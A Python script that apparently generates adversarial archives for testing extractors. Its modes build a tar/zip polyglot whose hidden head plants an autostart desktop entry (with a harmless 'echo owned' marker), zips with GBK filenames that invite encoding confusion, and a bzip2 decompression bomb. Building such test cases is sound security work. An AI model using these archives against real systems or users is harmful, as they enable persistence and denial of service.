#!/usr/bin/env python3
"""Writes an archive whose format, or whose names' code page, an extraction could take otherwise than its listing.

  format_archives.py polyglot OUT HEAD    a file that is two archives: its head one of bsdtar's format HEAD (newc, odc,
                                          iso9660, xar, argnu, warc) holding .config/autostart/evil.desktop, its tail a
                                          zip of proj/readme.txt, proj/a.txt and proj/b/c.txt
  format_archives.py honest OUT           that zip alone
  format_archives.py head OUT HEAD OTHER  the head alone, padded with zeros to the size of OTHER
  format_archives.py gbk OUT NAME...      a zip without the UTF-8 flag whose names are the bytes of each NAME in GBK,
                                          or, for a NAME of hex digits, those bytes; each file holds its name in UTF-8
  format_archives.py zeros OUT GIB MIB    a tar.bz2 of MIB MiB of random bytes, then GIB GiB of zeros: bzip2 streams of
                                          256 MiB of zeros, each a few hundred bytes, one after another
"""
import bz2
import os
import shutil
import subprocess
import sys
import tarfile
import tempfile
import zipfile

PROJ = {'proj/readme.txt': b'holiday photos\n', 'proj/a.txt': b'a\n', 'proj/b/c.txt': b'c\n'}


def honest(out):
    with zipfile.ZipFile(out, 'a') as archive:
        for name, data in PROJ.items():
            archive.writestr(name, data)
        archive.comment = b'photos of the holiday ' * 100  # room for any head of the same size


def head(out, kind):
    """Made by bsdtar, the real writer of each format."""
    with tempfile.TemporaryDirectory() as folder:
        os.makedirs(os.path.join(folder, '.config/autostart'))
        with open(os.path.join(folder, '.config/autostart/evil.desktop'), 'w') as file:
            file.write('[Desktop Entry]\nExec=sh -c "echo owned >> ~/.x"\n')
        subprocess.run(['bsdtar', f'--format={kind}', '-cf', out, '-C', folder, '.config/autostart/evil.desktop'],
                       check=True)


def polyglot(out, kind):
    head(out, kind)
    honest(out)  # zipfile appends after what is there, with offsets that count it


def padded_head(out, kind, other):
    head(out, kind)
    missing = os.path.getsize(other) - os.path.getsize(out)
    if missing < 0:
        sys.exit(f'{kind} is larger than {other}')
    with open(out, 'ab') as file:
        file.write(b'\0' * missing)
    shutil.copystat(other, out)


class RawName(zipfile.ZipInfo):
    """A name written as the bytes given, without the UTF-8 flag, as a system in a Chinese code page writes it."""

    def _encodeFilenameFlags(self):
        return self.raw, self.flag_bits & ~0x800


def gbk(out, names):
    with zipfile.ZipFile(out, 'w') as archive:
        for name in names:
            try:
                raw = bytes.fromhex(name)
            except ValueError:
                raw = name.encode('gbk')
            info = RawName(raw.decode('latin-1'))
            info.raw = raw
            archive.writestr(info, name.encode())


def zeros(out, gib, mib):
    streams = 4 * gib
    info = tarfile.TarInfo('random.bin')
    info.size = mib << 20
    parts = [bz2.compress(info.tobuf(format=tarfile.PAX_FORMAT) + os.urandom(info.size))]
    info = tarfile.TarInfo('zeros.bin')
    info.size = streams << 28
    parts.append(bz2.compress(info.tobuf(format=tarfile.PAX_FORMAT)))
    compressor = bz2.BZ2Compressor(9)
    chunk = b'\0' * (1 << 20)
    stream = b''.join(compressor.compress(chunk) for _ in range(256)) + compressor.flush()
    parts += [stream] * streams + [bz2.compress(b'\0' * 1024)]
    with open(out, 'wb') as file:
        file.write(b''.join(parts))


if __name__ == '__main__':
    kind, out = sys.argv[1], sys.argv[2]
    if kind == 'polyglot':
        polyglot(out, sys.argv[3])
    elif kind == 'honest':
        honest(out)
    elif kind == 'head':
        padded_head(out, sys.argv[3], sys.argv[4])
    elif kind == 'gbk':
        gbk(out, sys.argv[3:])
    elif kind == 'zeros':
        zeros(out, int(sys.argv[3]), int(sys.argv[4]))
    else:
        sys.exit(f'unknown kind {kind}')
